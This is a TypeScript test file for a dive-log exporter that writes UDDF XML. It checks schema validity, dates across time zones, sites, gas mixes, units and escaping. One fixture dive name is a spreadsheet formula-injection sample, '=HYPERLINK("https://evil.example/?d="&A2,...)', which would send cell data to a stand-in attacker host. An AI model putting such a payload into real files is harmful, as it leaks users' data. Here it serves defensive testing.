import { describe, expect, it } from 'vitest';
import type { DiveLogEntry } from './diveLogRecords';
import {
  FIXTURE,
  formulas,
  lookups,
  NOW,
  octopus,
  pool,
  reef,
  SHOWN_AT,
  spring,
  ZONES,
  type Zone,
} from './exportTestEntries';
import { diveLogUddf, UDDF_NAMESPACE, type UddfOptions } from './exportUddf';
import { parseXml, uddfProblems, type XmlElement } from './uddfTestSchema';

const child = (element: XmlElement | undefined, name: string) =>
  element?.children.find((c) => c.name === name);
const path = (element: XmlElement | undefined, ...names: string[]): XmlElement | undefined =>
  names.reduce<XmlElement | undefined>((at, name) => child(at, name), element);
const all = (element: XmlElement | undefined, name: string) =>
  element?.children.filter((c) => c.name === name) ?? [];
const names = (element: XmlElement | undefined) => element?.children.map((c) => c.name) ?? [];

const options = (timeZone: string, overrides: Partial<UddfOptions> = {}): UddfOptions => ({
  ...lookups,
  owner: { firstName: 'Nia', lastName: 'Reed' },
  generatorVersion: '100',
  now: NOW,
  timeZone,
  ...overrides,
});

const exportOf = (entries: readonly DiveLogEntry[], timeZone: Zone = 'Europe/Berlin', overrides = {}) =>
  parseXml(diveLogUddf(entries, options(timeZone, overrides)));

/** The dives of a document by their entries' dive names, each with what an importer reads of it. */
function dives(uddf: XmlElement) {
  const sites = new Map(all(path(uddf, 'divesite'), 'site').map((site) => [site.attributes.id, site]));
  const mixes = new Map(all(path(uddf, 'gasdefinitions'), 'mix').map((mix) => [mix.attributes.id, mix]));
  return all(path(uddf, 'profiledata', 'repetitiongroup'), 'dive').map((dive) => {
    const before = child(dive, 'informationbeforedive');
    const refs = [...all(before, 'link'), ...all(child(dive, 'tankdata'), 'link')].map(
      (l) => l.attributes.ref,
    );
    const site = sites.get(refs.find((ref) => sites.has(ref)) ?? '');
    const mix = mixes.get(refs.find((ref) => mixes.has(ref)) ?? '');
    return {
      dive,
      datetime: path(before, 'datetime')?.text,
      number: path(before, 'divenumber')?.text,
      site: site && { name: path(site, 'name')?.text, location: path(site, 'geography', 'location')?.text },
      mix: mix && { name: path(mix, 'name')?.text, o2: path(mix, 'o2')?.text, n2: path(mix, 'n2')?.text },
      paras: all(path(dive, 'informationafterdive', 'notes'), 'para').map((para) => para.text),
      after: child(dive, 'informationafterdive'),
    };
  });
}

describe('diveLogUddf', () => {
  it.each(ZONES)('follows the UDDF 3.2.3 schema element by element, exported on the clock of %s', (zone) => {
    expect(uddfProblems(exportOf(FIXTURE, zone))).toEqual([]);
  });

  it.each([
    ['no entries', []],
    ['one bare entry, without an owner', [pool]],
    ['entries without a site or a gas', [spring, { ...pool, takenPlaceOn: null }]],
  ])('stays valid with %s', (_, entries) => {
    expect(uddfProblems(exportOf(entries, 'Asia/Tokyo', { owner: null }))).toEqual([]);
  });

  it('finds the faults the rules are there for', () => {
    const uddf = exportOf([reef]);
    const before = path(
      uddf,
      'profiledata',
      'repetitiongroup',
      'dive',
      'informationbeforedive',
    ) as XmlElement;
    // The dive number after the date, and no greatest depth: what the files of an earlier version had.
    before.children.reverse();
    const after = path(uddf, 'profiledata', 'repetitiongroup', 'dive', 'informationafterdive') as XmlElement;
    after.children = after.children.filter((c) => c.name !== 'greatestdepth');
    expect(uddfProblems(uddf)).toEqual([
      '/uddf/profiledata/repetitiongroup/dive/informationbeforedive: divenumber is out of order or not allowed',
      '/uddf/profiledata/repetitiongroup/dive/informationafterdive: lacks the required greatestdepth',
    ]);
  });

  it('has the UDDF root, the generator, the diver, the sites, the gases and the profile data', () => {
    const uddf = exportOf(FIXTURE);
    expect(uddf.attributes).toEqual({ xmlns: UDDF_NAMESPACE, version: '3.2.3' });
    expect(names(uddf)).toEqual(['generator', 'diver', 'divesite', 'gasdefinitions', 'profiledata']);
    expect(path(uddf, 'generator', 'datetime')?.text).toBe('2024-11-10T13:00:00');
    expect(path(uddf, 'diver', 'owner', 'personal', 'lastname')?.text).toBe('Reed');
    expect(
      names(
        path(
          exportOf([pool], 'Europe/Berlin', { owner: { firstName: 'Nia', lastName: '' } }),
          'diver',
          'owner',
          'personal',
        ),
      ),
    ).toEqual(['firstname', 'lastname']);
  });

  it.each(ZONES)('dates every dive as the list on the clock of %s shows it', (zone) => {
    const written = dives(exportOf(FIXTURE, zone)).map((dive) => dive.datetime);
    expect(written).toEqual(
      FIXTURE.map((entry) => {
        const [day, time] = SHOWN_AT[entry.diveLogEntryId][zone];
        return `${day}T${time || '00:00'}:00`;
      }),
    );
  });

  it("gives an importer the diver's notes first, then what UDDF has no place for", () => {
    expect(dives(exportOf(FIXTURE)).map((dive) => dive.paras)).toEqual([
      [
        'Turtle & nurse shark\nsecond line',
        'Name: Reef, "north" wall',
        'Type of Dive: Recreational Dive',
        'Water: Salt Water',
      ],
      [
        '@SUM(A1:A9)\ncarriage return',
        'Name: =HYPERLINK("https://evil.example/?d="&A2,"Click me")',
        'Type of Dive: Training Dive',
        'Course Name: Advanced',
        'Water: Fresh Water',
      ],
      [
        'Ещё один — 🐠',
        'Name: Nachttauchgang 🐙 夜のダイブ',
        'Type of Dive: Recreational Dive',
        'Water: Salt Water',
      ],
      [
        'Name: Pool session',
        'Type of Dive: Training Dive',
        'Course Name: Open Water',
        'Water: 9',
        'Depth not recorded',
        'Total Dive Time not recorded',
      ],
      [
        'Name: Spring dawn',
        'Type of Dive: Recreational Dive',
        'Water: Fresh Water',
        'Depth not recorded',
        'End Air Pressure: 700 psi',
      ],
    ]);
  });

  it('names each site once, with its location, and links every dive with one to it', () => {
    const written = dives(exportOf([reef, formulas, octopus, pool, { ...reef, diveLogEntryId: 46 }]));
    expect(written.map((dive) => dive.site)).toEqual([
      { name: 'Molasses Reef', location: 'Key Largo, Florida' },
      { name: '-5 m shelf', location: '+1 555 0100' },
      { name: 'Ammoudi', location: 'Σαντορίνη' },
      undefined,
      { name: 'Molasses Reef', location: 'Key Largo, Florida' },
    ]);
    expect(all(path(exportOf([reef, reef]), 'divesite'), 'site')).toHaveLength(1);
    const locationOnly = dives(exportOf([{ ...pool, location: 'Lake Zurich' }]))[0];
    expect(locationOnly.site).toEqual({ name: 'Lake Zurich', location: 'Lake Zurich' });
  });

  it('defines the gas of every dive that has one and refers each dive to its mix', () => {
    const uddf = exportOf(FIXTURE);
    expect(all(path(uddf, 'gasdefinitions'), 'mix').map((mix) => mix.attributes.id)).toEqual([
      'mix-air',
      'mix-ean32',
      'mix-ean36',
    ]);
    expect(dives(uddf).map((dive) => dive.mix)).toEqual([
      { name: 'EAN32', o2: '0.32', n2: '0.68' },
      { name: 'Air', o2: '0.21', n2: '0.79' },
      { name: 'EAN36', o2: '0.36', n2: '0.64' },
      undefined,
      undefined,
    ]);
    expect(path(dives(uddf)[0].dive, 'tankdata', 'link')?.attributes.ref).toBe('mix-ean32');
    const noTank = dives(exportOf([{ ...spring, isEANx32: true }]))[0];
    expect(noTank.mix?.name).toBe('EAN32');
  });

  it('writes the figures in SI units: pascal, metres, seconds, metres as typed', () => {
    const [first, , third, fourth] = dives(exportOf(FIXTURE));
    expect(first.number).toBe('15');
    expect(path(first.dive, 'tankdata', 'tankpressurebegin')?.text).toBe('20684272');
    expect(path(first.dive, 'tankdata', 'tankpressureend')?.text).toBe('3447379');
    expect(path(first.after, 'greatestdepth')?.text).toBe('20.1168');
    expect(path(first.after, 'diveduration')?.text).toBe('2700');
    expect(path(third.after, 'greatestdepth')?.text).toBe('30');
    // Required by the schema; the notes say the entry has none.
    expect([path(fourth.after, 'greatestdepth')?.text, path(fourth.after, 'diveduration')?.text]).toEqual([
      '0',
      '0',
    ]);
    expect(fourth.number).toBeUndefined();
    expect(names(fourth.dive)).toEqual(['informationbeforedive', 'informationafterdive']);
  });

  it('escapes markup and drops what XML cannot hold, keeping every other character', () => {
    const noisy = { ...reef, notes: 'a\u0007 <b>bold</b> & "quoted" \uFFFE\uD800 🐙\r\nend' };
    const text = diveLogUddf([noisy], options('Europe/Berlin'));
    expect(dives(parseXml(text))[0].paras[0]).toBe('a <b>bold</b> & "quoted"  🐙\nend');
  });
});
